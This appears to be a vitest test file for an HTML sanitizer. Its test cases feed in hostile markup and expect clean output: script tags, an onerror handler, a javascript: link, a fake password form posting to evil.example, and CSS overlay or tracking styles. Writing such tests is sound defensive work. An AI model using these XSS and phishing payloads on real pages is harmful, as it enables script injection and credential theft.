/*
 * Runs HTML through sanitizeHtml and compares the exact output, for markup that must go and markup
 * that must stay. Importing the module also registers its style hook with DOMPurify, so the style
 * cases cover boxedStyle as well.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'

describe('sanitizeHtml', () => {
  // Form tags go but their text stays, hence "密码1t登录"; scripts, styles and frames lose their
  // content too. When no declaration survives, the whole `style` attribute is dropped.
  it.each([
    ['a script element', '<p>a</p><script>window.hit = 1</script>', '<p>a</p>'],
    ['an event-handler attribute', '<img src="/m/p.png" onerror="window.hit = 1">', '<img src="/m/p.png">'],
    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['an inline frame', '<iframe src="https://example.com"></iframe><p>b</p>', '<p>b</p>'],
    [
      'a form with its controls',
      '<form action="https://evil.example/x" method="post"><label>密码<input type="password" name="p"></label><select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example/y">登录</button></form><p>c</p>',
      '密码1t登录<p>c</p>',
    ],
    ['a style element', '<style>.fix-area { display: none }</style><p>d</p>', '<p>d</p>'],
    ['a fixed block’s placement', '<div style="position: fixed; inset: 0; z-index: 9999; background-color: red">x</div>', '<div style="background-color: red">x</div>'],
    ['absolute and sticky placement', '<p style="position:absolute;top:0;left:0">a</p><p style="position: sticky; bottom: 0">b</p>', '<p>a</p><p>b</p>'],
    ['a transform', '<p style="transform: translateY(-300px); translate: 0 -3em; color: #333">e</p>', '<p style="color: #333">e</p>'],
    ['a large negative margin', '<p style="margin-top: -2000px; margin: 0 -50vw; padding: 4px">f</p>', '<p style="padding: 4px">f</p>'],
    ['a computed or loaded value', '<p style="width: calc(100% + 999px); background-color: url(https://evil.example/t.png)">g</p>', '<p>g</p>'],
  ])('removes %s', (_case, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe)
  })

  it('keeps inline style that dresses an element inside its box', () => {
    const html = '<p style="color: #c00; text-align: center; font-weight: bold; margin: 8px 0; padding: 4px 8px; border-radius: 4px">h</p>'
    // Equality holds because the input already has the form boxedStyle writes: lower-case names,
    // "; " between declarations and no semicolon at the end.
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('keeps ordinary markup, pictures and web links', () => {
    const html = '<h3>备份</h3><p>先<strong>演练</strong></p><ul><li>一</li></ul><img src="/media/pics/pic1.png" alt="图"><a href="https://example.com/x">链接</a>'
    expect(sanitizeHtml(html)).toBe(html)
  })

  // Empty input returns before DOMPurify is called.
  it.each([null, undefined, ''])('gives "" for %j', (html) => {
    expect(sanitizeHtml(html)).toBe('')
  })
})
